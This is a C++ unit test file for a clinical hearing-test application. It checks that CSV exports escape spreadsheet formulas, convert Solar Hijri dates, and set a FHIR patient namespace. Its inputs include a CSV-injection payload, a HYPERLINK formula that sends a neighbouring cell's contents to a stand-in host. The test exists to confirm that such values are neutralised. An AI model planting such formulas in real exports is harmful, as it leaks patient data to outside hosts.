// The fields of the exports, written straight from a case history: formulas a spreadsheet would run, dates in either calendar, the patients' namespace.
#include "clinical/csvexport.h"
#include "clinical/fhirbundle.h"
#include "clinical/fhirsettings.h"
#include "pages/asehistory.h"

#include <QJsonDocument>
#include <QJsonObject>
#include <QSettings>
#include <QTemporaryDir>
#include <gtest/gtest.h>

namespace {

// A spreadsheet runs a cell that begins with = + - @ (or a tab or carriage
// return, which it drops first): such a text gets a leading apostrophe; a
// number stays a number.
TEST(CsvExport, NoCellIsAFormulaAndNumbersStayNumbers)
{
    CCaseHistory history(nullptr, QString());
    history.m_strNumber = " 007 ";
    history.m_strName = "=HYPERLINK(\"http://x.test/?\"&A1,\"Sara\")";
    history.m_strFamily = "+Karimi";
    history.m_strDate = "@SUM(1)"; // not a date: the date column stays empty
    Clinical::Audiogram audiogram;
    audiogram.ears[0].air[size_t(Clinical::FrequencyIndex(1000))] = Clinical::Threshold{40};
    audiogram.ears[0].bone[size_t(Clinical::FrequencyIndex(1000))] = Clinical::Threshold{50};
    const Clinical::ClinicalSummary summary = Clinical::Summarize(audiogram, Clinical::ClinicalSettings());
    const struct {
        const char* document;
        const char* starts;
    } cases[] = {
        {"-2+3.kel", "'-2+3.kel,007,\"'=HYPERLINK(\"\"http://x.test/?\"\"&A1,\"\"Sara\"\")\",'+Karimi,,"},
        {"\tcmd.kel", "'\tcmd.kel,007,"},
        {"\rcmd.kel", "\"'\rcmd.kel\",007,"},
        {"plain.kel", "plain.kel,007,"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.document);
        const QList<QByteArray> lines = CsvExport::Write({summary, history, QString::fromUtf8(c.document)}).split('\n');
        ASSERT_GT(lines.size(), 2);
        EXPECT_TRUE(lines[1].startsWith(c.starts)) << lines[1].toStdString();
    }
    // The air-bone gap of -10 dB is a number, written as one.
    const QByteArray csv = CsvExport::Write({summary, history, QStringLiteral("plain.kel")});
    EXPECT_TRUE(csv.contains(",right,air-bone gap,1000,,,,-10,,dB,")) << csv.toStdString();
}

// Iranian clinics type the date in the Solar Hijri calendar: it was exported
// as the Gregorian date 1405-01-20. The document keeps what was typed.
TEST(Exports, ASolarHijriDateIsExportedAsTheDayItIs)
{
    CCaseHistory history(nullptr, QString());
    const Clinical::ClinicalSummary summary = Clinical::Summarize(Clinical::Audiogram(), Clinical::ClinicalSettings());
    const struct {
        const char* typed;
        const char* iso; // "": no date
    } cases[] = {
        {"1405/01/20", "2026-04-09"},
        {"\u06F1\u06F4\u06F0\u06F4/\u06F0\u06F1/\u06F0\u06F1", "2025-03-21"},
        {"2026-01-15", "2026-01-15"},
        {"1405/13/01", ""},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.typed);
        history.m_strDate = QString::fromUtf8(c.typed);
        const QByteArray csv = CsvExport::Write({summary, history, QStringLiteral("a.kel")});
        EXPECT_TRUE(csv.split('\n')[1].startsWith(QByteArray("a.kel,,,,") + c.iso + ","))
            << csv.split('\n')[1].toStdString();
        const QJsonObject report =
            QJsonDocument::fromJson(FhirBundle::Write({summary, history, QByteArray(32, 'k')}))["entry"][1]["resource"]
                .toObject();
        EXPECT_EQ(report.value("effectiveDateTime").toString(), QString::fromLatin1(c.iso));
        // An unreadable date gives no date, and the export says so.
        const QString says = "The case history's date \"" + QString::fromUtf8(c.typed) + "\" is not a date";
        EXPECT_EQ(report.value("conclusion").toString().contains(says), !*c.iso);
        EXPECT_EQ(csv.contains(says.toUtf8().replace("\"", "\"\"")), !*c.iso);
    }
}

// The clinic's own namespace for its patient numbers, where it has one.
TEST(FhirSettings, ThePatientNumbersNamespaceIsTheClinicsOrTheInstallations)
{
    QTemporaryDir dir;
    QSettings settings(dir.filePath("kel.ini"), QSettings::IniFormat);
    const QString installation = Clinical::FhirSettings::Load(settings).patientSystem;
    EXPECT_TRUE(installation.startsWith("urn:uuid:"));
    EXPECT_EQ(Clinical::FhirSettings::Load(settings).patientSystem, installation);
    settings.setValue("FHIR/PatientIdentifierSystem", "urn:oid:1.2.364.1.5");
    EXPECT_EQ(Clinical::FhirSettings::Load(settings).patientSystem, "urn:oid:1.2.364.1.5");
    settings.setValue("FHIR/PatientIdentifierSystem", "our numbers");
    EXPECT_EQ(Clinical::FhirSettings::Load(settings).patientSystem, installation);
}

}
